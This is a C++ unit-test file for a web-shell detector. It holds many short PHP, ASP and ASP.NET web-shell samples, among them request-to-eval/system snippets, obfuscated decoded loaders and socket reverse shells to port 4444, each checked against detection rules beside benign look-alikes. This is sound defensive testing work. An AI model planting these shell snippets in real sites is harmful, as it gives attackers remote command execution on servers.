@@ -1,0 +1,255 @@
+// The web-shell detector on small pages written here: per family the shells it must name, beside
+// the ordinary code that looks like them and must stay clean; the chain explain shows; and the
+// verdict whatever the blocks it is fed in.
+#include "ShellDetector.h"
+
+#include <gtest/gtest.h>
+
+#include <random>
+#include <string>
+#include <vector>
+
+using namespace policy;
+
+namespace {
+
+struct Case {
+    const char* type;
+    const char* page;
+    const char* rule;   // "" for a page that must stay clean
+};
+
+std::optional<DetectorFinding> Judge(const std::string& type, const std::string& page, size_t block = 0) {
+    ShellDetector detector;
+    detector.Reset(LanguageOfType(type));
+    if (block == 0)
+        block = page.size() + 1;
+    for (size_t at = 0; at < page.size(); at += block)
+        detector.Feed(page.data() + at, std::min(block, page.size() - at));
+    return detector.Finish();
+}
+
+std::string RuleOf(const std::optional<DetectorFinding>& f) { return f ? f->rule : std::string(); }
+
+void ExpectCases(const std::vector<Case>& cases) {
+    for (const Case& c : cases)
+        EXPECT_EQ(RuleOf(Judge(c.type, c.page)), c.rule) << c.type << ": " << c.page;
+}
+
+TEST(ShellDetector, RequestDataReachingCodeOrACommand) {
+    ExpectCases({
+        {"php", "<?php $c = $_POST['x']; system($c); ?>", "php.request-to-exec"},
+        {"php", "<?php $a = array('k' => $_GET['c']); $b = $a; passthru(\"ls \" . $b['k']);", "php.request-to-exec"},
+        {"php", "<?php $s = trim(stripslashes($_REQUEST['c'])); echo `$s`;", "php.request-to-exec"},
+        {"php", "<?php function run($x) { return shell_exec($x); } echo run($_COOKIE['c']);", "php.request-to-exec"},
+        {"php", "<?php echo run($_COOKIE['c']); function run($x) { return shell_exec($x); }", "php.request-to-exec"},
+        {"php", "<?php\n@eval(\n  $_POST\n  ['pass']\n);", "php.request-to-eval"},
+        {"php", "<?php $p = $_POST; $q = $p['z']; assert($q);", "php.request-to-eval"},
+        {"php", "<?php preg_replace('/.*/e', $_POST['c'], '');", "php.request-to-eval"},
+        {"php", "<?php extract($_POST); eval($code);", "php.request-to-eval"},
+        {"php", "<?php foreach (array('_GET', '_POST') as $r) foreach ($$r as $k => $v) $$k = $v; system($cmd);",
+         "php.request-to-exec"},
+        {"php", "<?php if ($cmd) { system($cmd); }", "php.register-globals-to-sink"},
+        {"php", "<?php include($_REQUEST['f'] . '/x.php');", "php.request-to-include"},
+        {"php", "<?php file_put_contents($_POST['f'], $_POST['c']);", "php.request-to-file"},
+        {"asp", "<% x = Request(\"c\") %>\n<% Execute(x) %>", "asp.request-to-execute"},
+        {"asp", "<%\nIf Request(\"p\") <> \"\" Then ExecuteGlobal Request(\"p\")\n%>", "asp.request-to-execute"},
+        {"asp", "<%\nSet s = Server.CreateObject(\"WScript.Shell\")\ncmd = \"cmd /c \" & _\n  Request.Form(\"c\")\n"
+                "Set e = s.Exec(cmd)\n%>", "asp.request-to-shell"},
+        {"asp", "<script runat=server language=jscript>var c = Request.Form('z'); eval(c + '');</script>",
+         "asp.request-to-execute"},
+        {"aspx", "<%@ Page Language=\"Jscript\" %><% eval(Request.Item[\"x\"], \"unsafe\"); %>", "aspx.request-to-eval"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var b = Convert.FromBase64String(Request.Form[\"d\"]);\n"
+                 "System.Reflection.Assembly.Load(b).CreateInstance(\"P\"); %>", "aspx.request-to-assembly"},
+    });
+}
+
+TEST(ShellDetector, DecodedDataReachingCode) {
+    ExpectCases({
+        {"php", "<?php eval(gzinflate(base64_decode('80jNyclXCM8vyklRBAA=')));", "php.decoded-to-eval"},
+        {"php", "<?php $z = str_rot13('riny'); $d = base64_decode($_x); eval(strrev($d));", "php.decoded-to-eval"},
+        {"php", "<?php function d($s) { return base64_decode($s); } $c = d('cGhwaW5mbygpOw=='); eval($c);",
+         "php.decoded-to-eval"},
+        {"php", "<?php fputs(fopen('a.php', 'w'), '<?php eval($_POST[1]); ?>');", "php.request-to-eval"},
+        {"asp", "<% Execute(Chr(101) & Chr(120) & Chr(105) & Chr(116)) %>", "asp.decoded-to-execute"},
+        {"asp", "<%\nFunction dc(s)\nFor i = 1 To Len(s): r = r & Chr(Asc(Mid(s, i, 1)) - 1): Next\ndc = r\nEnd Function\n"
+                "Execute dc(\"fyju\")\n%>", "asp.decoded-to-execute"},
+    });
+}
+
+TEST(ShellDetector, SinksNamedAtRunTime) {
+    ExpectCases({
+        {"php", "<?php $f = 'as' . 'sert'; $f($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $f = \"\\x73\\x79\\163tem\"; $f('id');", "php.runtime-sink-name"},
+        {"php", "<?php $f = chr(97) . chr(115) . chr(115) . chr(101) . chr(114) . chr(116); $f($x);",
+         "php.runtime-sink-name"},
+        {"php", "<?php $f = base64_decode('c3lzdGVt'); $f('id');", "php.runtime-sink-name"},
+        {"php", "<?php $f = 'e'/*x*/.'v'/* y */.'a'.'l'; $g = strrev('tressa'); $g($_GET[0]);", "php.runtime-sink-name"},
+        {"php", "<?php $k = ('%'^'{') . ('!'^'@'); ${'_'.'POST'}['a'](1);", "php.request-function-name"},
+        {"php", "<?php $s = 'es_rpotu'; $n = $s[3] . $s[6]; $_GET['f']($_GET['a']);", "php.request-function-name"},
+        {"php", "<?php ob_start('system'); echo 'id'; ob_end_flush();", "php.callback-sink"},
+        {"php", "<?php array_map('ass' . 'ert', array($_REQUEST['x']));", "php.callback-sink"},
+        {"asp", "<% Set o = CreateObject(\"WScr\" & \"ipt.Sh\" & Chr(101) & \"ll\") %>", "asp.runtime-object-name"},
+        {"asp", "<script runat=server language=javascript>var F = {'E': eval}; F.E(x);</script>", "asp.eval-alias"},
+    });
+}
+
+TEST(ShellDetector, EncodedPayloads) {
+    const std::string blob(600, 'Q');
+    ExpectCases({
+        {"php", ("<?php $p = '" + blob + "'; $f = 'base' . '64_decode'; $g = $f; $h = $k($g($p));").c_str(),
+         "php.encoded-loader"},
+        {"asp", "<%@ LANGUAGE = VBScript.Encode %><%#@~^CAAAAA==@#@&0;mDkW^#~@%>", "asp.script-encoded"},
+        {"php", "<?php include 'images/logo.gif';", "php.includes-data-file"},
+    });
+}
+
+TEST(ShellDetector, ProcessStartFromTheRequestOrAFormControl) {
+    ExpectCases({
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">\nvoid Run(object s, EventArgs e) {\n"
+                 "  var psi = new ProcessStartInfo();\n  psi.FileName = \"cmd.exe\";\n  psi.Arguments = \"/c \" + txtCmd.Text;\n"
+                 "  Process.Start(psi);\n}\n</script><asp:TextBox id=\"txtCmd\" runat=\"server\" />",
+         "aspx.request-to-process"},
+        {"aspx", "<%@ Page Language=\"VB\" %><script runat=\"server\">\nSub R()\n  Dim p As New Process()\n"
+                 "  With p.StartInfo\n    .FileName = \"cmd.exe\"\n    .Arguments = \"/c \" & Request(\"c\")\n  End With\n"
+                 "  p.Start()\nEnd Sub\n</script>", "aspx.request-to-process"},
+        {"ashx", "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\nclass H { void P(HttpContext c) {\n"
+                 "  System.Diagnostics.Process.Start(\"cmd.exe\", \"/c \" + c.Request[\"c\"]); } }", "aspx.request-to-process"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% string a = GetArgs(); Process.Start(\"cmd.exe\", a); %>",
+         "aspx.shell-process"},
+    });
+}
+
+TEST(ShellDetector, SocketsWithAShell) {
+    ExpectCases({
+        {"php", "<?php $s = fsockopen('10.0.0.1', 4444); while ($c = fgets($s)) { $o = shell_exec($c); fwrite($s, $o); }",
+         "php.socket-shell"},
+        {"php", "<?php $s = fsockopen($h, 4444); proc_open('/bin/sh -i', array(0 => $s, 1 => $s, 2 => $s), $p);",
+         "php.socket-shell"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, "
+                 "ProtocolType.IP); %>", "aspx.socket-shell"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var ip = IPAddress.Parse(Request.QueryString[\"host\"]);\n"
+                 "var ep = new IPEndPoint(ip, 80); %>", "aspx.socket-shell"},
+    });
+}
+
+// Ordinary code that shares words with shells.
+TEST(ShellDetector, LookAlikesStayClean) {
+    ExpectCases({
+        {"aspx", "<%@ Page Language=\"C#\" %><asp:Repeater runat=\"server\"><ItemTemplate><%# Eval(\"Name\") %>"
+                 "</ItemTemplate></asp:Repeater>", ""},
+        {"php", "<?php exec('git rev-parse HEAD', $out); system('clear');", ""},
+        {"php", "<?php $x = escapeshellarg($_GET['f']); exec('convert ' . $x . ' out.png');", ""},
+        {"php", "<?php $file = $this->cacheDir . '/tpl_' . md5($name) . '.php';\n"
+                "if (is_file($file)) { $code = file_get_contents($file); eval('?>' . $code); }", ""},
+        {"php", "<?php $db = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);\n"
+                "if (!$db) { echo 'Could not connect'; } else { file_put_contents('config.php', '<?php $host = 1;'); }", ""},
+        {"php", "<?php $ok = ($_POST['password'] == $stored); if ($ok) { $_SESSION['admin'] = 1; }", ""},
+        {"php", "<?php $r = json_decode(file_get_contents('php://input'), true);\n"
+                "call_user_func_array(array($service, $r['method']), $r['params']);", ""},
+        {"php", "<?php $img = base64_decode($_POST['avatar']); file_put_contents('avatars/' . $id . '.png', $img);", ""},
+        {"php", "<?php // system($_GET['x']);\n/* eval($_POST['y']); */ echo 'eval($_POST)';", ""},
+        {"php", "<?php $m = new PDO($dsn); $m->exec($_POST['sql']);", ""},
+        {"php", "<?php $fp = fsockopen($host, 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);", ""},
+        {"php", "<?php include 'header.php'; echo $title; exec($convert_path);", ""},
+        {"php", "<?php assert($count > 0); assert('is_int($x)');", ""},
+        {"asp", "<% Set fso = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
+                "Set f = fso.CreateTextFile(Server.MapPath(\"logs/\") & Request(\"name\") & \".txt\") %>", ""},
+        {"asp", "<% Response.Write(\"<script>eval(x)</script>\") %>", ""},
+        {"jsp", "<% Runtime.getRuntime().exec(request.getParameter(\"c\")); %>", ""},
+    });
+}
+
+TEST(ShellDetector, ChainShowsTheSourceTheVariablesAndTheSink) {
+    const std::string page = "<?php\n$a = $_POST['cmd'];\n$b = 'ls ' . $a;\n\nsystem($b);\n";
+    const std::optional<DetectorFinding> f = Judge("php", page);
+    ASSERT_TRUE(f);
+    EXPECT_EQ(f->rule, "php.request-to-exec");
+    EXPECT_EQ(f->family, "request-to-sink");
+    EXPECT_EQ(f->offset, page.find("system"));
+    ASSERT_EQ(f->chain.size(), 3u);
+    EXPECT_EQ(f->chain[0].line, 2u);
+    EXPECT_EQ(f->chain[0].text, "$a=$_POST['cmd']");
+    EXPECT_EQ(f->chain[1].line, 3u);
+    EXPECT_EQ(f->chain[2].line, 5u);
+    EXPECT_EQ(f->chain[2].text, "system($b)");
+}
+
+TEST(ShellDetector, VerdictDoesNotDependOnBlocks) {
+    const std::vector<Case> pages = {
+        {"php", "<?php $f = \"\\x61\\163\" . 'sert'; /* ? > */ $f(`id`); $h = <<<EOT\nx $_GET[a]\nEOT;\nsystem($h);", ""},
+        {"asp", "<%@ Language=VBScript %><% a = \"Ex\" & _\n \"ecute\" ' %>\n%><% Execute(Request(\"x\")) %>", ""},
+        {"aspx", "<%@ Page Language=\"C#\" %><script runat=\"server\">/* </script> */ var x = @\"a\"\"b\";"
+                 "</scri</script><% Process.Start(\"cmd.exe\", Request[\"c\"]); %>", ""},
+    };
+    std::mt19937 random(7);
+    for (const Case& c : pages) {
+        const std::optional<DetectorFinding> whole = Judge(c.type, c.page);
+        ASSERT_TRUE(whole) << c.page;
+        for (size_t block : {1, 2, 3, 7}) {
+            const std::optional<DetectorFinding> f = Judge(c.type, c.page, block);
+            ASSERT_TRUE(f) << block;
+            EXPECT_EQ(f->rule, whole->rule);
+            EXPECT_EQ(f->offset, whole->offset);
+        }
+        // Random cuts.
+        const std::string page = c.page;
+        ShellDetector detector;
+        detector.Reset(LanguageOfType(c.type));
+        for (size_t at = 0; at < page.size();) {
+            const size_t n = std::min<size_t>(1 + random() % 9, page.size() - at);
+            detector.Feed(page.data() + at, n);
+            at += n;
+        }
+        EXPECT_EQ(RuleOf(detector.Finish()), whole->rule);
+    }
+}
+
+TEST(ShellDetector, PaddingInFrontHidesNothing) {
+    const std::string shell = "system($_GET['c']);";
+    const std::vector<std::string> pads = {
+        std::string(8 << 20, ' '),
+        "/*" + std::string(8 << 20, '*') + "*/",
+        "// " + std::string(1 << 20, 'x') + "\n" + std::string(1 << 20, '\n'),
+        "$s = '" + std::string(10 << 20, 'A') + "';",
+        std::string(4 << 20, '(') + ";",
+    };
+    for (const std::string& pad : pads) {
+        const std::string page = "<?php " + pad + "\n" + shell;
+        EXPECT_EQ(RuleOf(Judge("php", page, 1 << 16)), "php.request-to-exec") << pad.substr(0, 8);
+    }
+}
+
+TEST(ShellDetector, LanguageOfType) {
+    EXPECT_EQ(LanguageOfType("php"), ScriptLanguage::Php);
+    EXPECT_EQ(LanguageOfType("PHTML"), ScriptLanguage::Php);
+    EXPECT_EQ(LanguageOfType("Asp"), ScriptLanguage::ClassicAsp);
+    EXPECT_EQ(LanguageOfType("cer"), ScriptLanguage::ClassicAsp);
+    EXPECT_EQ(LanguageOfType("asa"), ScriptLanguage::ClassicAsp);
+    EXPECT_EQ(LanguageOfType("ASHX"), ScriptLanguage::AspNet);
+    EXPECT_EQ(LanguageOfType("aspx"), ScriptLanguage::AspNet);
+    EXPECT_EQ(LanguageOfType("jsp"), ScriptLanguage::Unknown);
+    EXPECT_EQ(LanguageOfType(""), ScriptLanguage::Unknown);
+}
+
+TEST(ShellDetector, ReusedFromFileToFile) {
+    ShellDetector detector;
+    const std::string shell = "<?php system($_GET['c']);";
+    const std::string clean = "<?php echo 1;";
+    for (int round = 0; round < 2; ++round) {
+        detector.Reset(ScriptLanguage::Php);
+        detector.Feed(shell.data(), shell.size());
+        EXPECT_TRUE(detector.Finish());
+        detector.Reset(ScriptLanguage::Php);
+        detector.Feed(clean.data(), clean.size());
+        EXPECT_FALSE(detector.Finish());
+    }
+    // Nothing fed, or a type it does not read: nothing to judge.
+    detector.Reset(ScriptLanguage::Php);
+    EXPECT_FALSE(detector.Finish());
+    detector.Reset(ScriptLanguage::Unknown);
+    detector.Feed(shell.data(), shell.size());
+    EXPECT_FALSE(detector.Finish());
+}
+
+} // namespace
